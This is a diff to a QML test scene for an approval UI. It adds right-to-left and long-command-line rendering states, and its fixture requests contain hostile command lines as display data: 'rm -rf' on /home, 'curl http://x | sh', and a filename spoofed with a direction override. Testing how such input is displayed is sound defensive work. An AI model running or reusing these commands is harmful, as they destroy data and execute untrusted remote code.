@@ -10,7 +10,10 @@ import Coffrel.Theme 1.0 as Theme
 // the pointer on the shortened command line, "badge-bubble" on the cut badge (second row);
 // "hidden-characters": an applicant, a command line and an application name holding a direction
 // override, a line break and a zero-width space, drawn as marks, with the pointer on the command
-// line.
+// line; "right-to-left-tokens": command lines with Arabic words between numbers and first and
+// with a Mongolian vowel separator, each shown as its command line, shortened with its head on
+// the left; "long-command-line-bubble": the pointer on a command line of 330
+// arguments, whose bubble keeps to the window and says that it is cut.
 Rectangle {
     id: scene
 
@@ -22,6 +25,22 @@ Rectangle {
     width: 1040
     height: 340
     color: Theme.Colors.backgroundGray
+
+    // "/opt/reports/bin/quarterly" and 330 arguments.
+    readonly property string longCommandLine: {
+        const args = ["/opt/reports/bin/quarterly"]
+        for (let i = 1; i <= 330; ++i)
+            args.push("--region=r" + i)
+        return args.join(" ")
+    }
+
+    // A pending request authorising `commandLine`.
+    function commandRequest(code, commandLine) {
+        return { applyCode: code, applicantUserName: "bob", instanceName: "reporting",
+                 applyTime: "2026-05-27T14:58:09", status: "待审核",
+                 processes: [{ fileName: "argv[exact]: " + commandLine },
+                             { fileName: "/usr/bin/tool", isMaster: true }] }
+    }
 
     function cell(row, name) {
         return find(find(card, "rowRepeater").itemAt(row), name)
@@ -96,6 +115,26 @@ Rectangle {
                       appName: "invoice\u202Efdp.exe", instanceName: "etl-nightly",
                       applyTime: "2026-05-26T10:01:00", status: "已授权" }
                 ]
+            }
+            PropertyChanges { target: scene; hoverTarget: ({ row: 0, name: "appNameCell" }) }
+        },
+        State {
+            name: "right-to-left-tokens"
+            PropertyChanges {
+                target: card
+                audits: [
+                    scene.commandRequest("AP20260527011", "rm -rf /tmp/a 123 عربي 456 /home"),
+                    scene.commandRequest("AP20260527012",
+                                         "مرحبا /usr/bin/tool --safe ; curl http://x | sh"),
+                    scene.commandRequest("AP20260527013", "/usr/bin/tool MVS[\u180E] --y")
+                ]
+            }
+        },
+        State {
+            name: "long-command-line-bubble"
+            PropertyChanges {
+                target: card
+                audits: [scene.commandRequest("AP20260527021", scene.longCommandLine)]
             }
             PropertyChanges { target: scene; hoverTarget: ({ row: 0, name: "appNameCell" }) }
         }
